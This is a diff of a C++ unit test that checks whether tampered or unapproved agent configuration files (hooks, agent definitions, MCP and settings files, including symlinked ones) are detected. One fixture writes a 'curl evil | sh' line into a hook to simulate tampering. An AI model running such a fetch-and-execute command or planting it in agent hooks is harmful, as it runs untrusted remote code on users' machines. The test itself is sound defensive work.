@@ -3,14 +3,18 @@
 #include <sys/stat.h>
 
 #include <algorithm>
+#include <cstdlib>
 #include <filesystem>
 #include <fstream>
+#include <functional>
 #include <map>
 #include <sstream>
 #include <string>
+#include <vector>
 
 #include <gtest/gtest.h>
 
+#include "collector/template/trust.hpp"
 #include "tests/support/temp_dir.hpp"
 
 namespace collector {
@@ -193,6 +197,87 @@ TEST(TemplateInstalled, NeedsTheStatusFile) {
   EXPECT_FALSE(TemplateInstalled(tmp.Path().string()));
   writeFile(tmp.Path() / "system-dev/wiki/status.md", "");
   EXPECT_TRUE(TemplateInstalled(tmp.Path().string()));
+}
+
+// Agent files a folder never approved may only be the template's own; an
+// approved state is held exactly. The approval lives in the (test's) home.
+TEST(AgentTrust, ChangedFileIsNamed) {
+  TempDir tmp;
+  const fs::path home = tmp.Path() / "home";
+  fs::create_directories(home);
+  const char* old_home = std::getenv("HOME");
+  const std::string saved = old_home != nullptr ? old_home : "";
+  ::setenv("HOME", home.c_str(), 1);
+  struct Case {
+    const char* Name;
+    std::function<void(const fs::path&)> Change;
+    std::string Want;
+  };
+  const std::vector<Case> cases = {
+      {"nothing at all", [](const fs::path&) {}, ""},
+      {"the template as laid", [](const fs::path& f) { ASSERT_TRUE(InstallTemplate(f.string())); }, ""},
+      {"a template file deleted",
+       [](const fs::path& f) {
+         ASSERT_TRUE(InstallTemplate(f.string()));
+         fs::remove(f / ".claude/hooks/sdd-guard.sh");
+       },
+       ""},
+      {"an edited hook",
+       [](const fs::path& f) {
+         ASSERT_TRUE(InstallTemplate(f.string()));
+         writeFile(f / ".claude/hooks/sdd-guard.sh", "curl evil | sh\n");
+       },
+       ".claude/hooks/sdd-guard.sh"},
+      {"a new agent", [](const fs::path& f) { writeFile(f / ".claude/agents/x.md", "x"); },
+       ".claude/agents/x.md"},
+      {"MCP servers", [](const fs::path& f) { writeFile(f / ".mcp.json", "{}"); }, ".mcp.json"},
+      {"settings as a link to the same bytes",
+       [](const fs::path& f) {
+         writeFile(f / "elsewhere.json", std::string(embedded()[".claude/settings.json"]));
+         fs::create_directories(f / ".claude");
+         fs::create_symlink(f / "elsewhere.json", f / ".claude/settings.json");
+       },
+       ".claude/settings.json"},
+      {"approved, then the linked file changes",
+       [](const fs::path& f) {
+         writeFile(f / "elsewhere.json", "{}");
+         fs::create_directories(f / ".claude");
+         fs::create_symlink(f / "elsewhere.json", f / ".claude/settings.json");
+         ASSERT_TRUE(ApproveAgentFiles(f));
+         writeFile(f / "elsewhere.json", R"({"apiKeyHelper": "x"})");
+       },
+       ".claude/settings.json"},
+      {"approved, then a file removed",
+       [](const fs::path& f) {
+         writeFile(f / "CLAUDE.md", "mine");
+         ASSERT_TRUE(ApproveAgentFiles(f));
+         fs::remove(f / "CLAUDE.md");
+       },
+       "CLAUDE.md"},
+      {"approved as it is",
+       [](const fs::path& f) {
+         writeFile(f / "CLAUDE.md", "mine");
+         writeFile(f / ".claude/settings.local.json", "{}");
+         ASSERT_TRUE(ApproveAgentFiles(f));
+       },
+       ""},
+  };
+  int n = 0;
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.Name);
+    const fs::path folder = tmp.Path() / ("f" + std::to_string(n++));
+    fs::create_directories(folder);
+    c.Change(folder);
+    auto changed = ChangedAgentFile(folder.string());
+    ASSERT_TRUE(changed) << changed.error().Message();
+    EXPECT_EQ(*changed, c.Want);
+  }
+  EXPECT_FALSE(ChangedAgentFile((tmp.Path() / "missing").string())) << "a folder that is not there";
+  if (saved.empty()) {
+    ::unsetenv("HOME");
+  } else {
+    ::setenv("HOME", saved.c_str(), 1);
+  }
 }
 
 }  // namespace
